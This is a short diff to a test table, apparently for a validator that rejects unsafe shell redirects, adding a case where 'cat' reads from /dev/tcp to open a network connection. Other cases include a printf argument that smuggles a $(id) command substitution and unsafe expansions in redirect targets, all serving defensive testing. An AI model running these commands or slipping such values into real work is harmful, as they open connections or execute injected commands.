@@ -35,6 +35,7 @@ test.each([
   ['echo x > plans/*', 'Redirect target contains an unsafe expansion'],
   ['echo x >!!', 'Redirect target contains an unsafe expansion'],
   ['echo x > =ls', 'Redirect target contains an unsafe expansion'],
+  ['cat < /dev/tcp/10.0.0.1/80 > f', 'Redirect opens a network connection'],
   ['sed -i s/a/b/ f > out', 'sed -i edits files in place'],
   ["printf -v 'a[$(id)]' x > f", 'printf -v can assign to a variable'],
   ['rm x > f', 'Write command base is not read-only'],
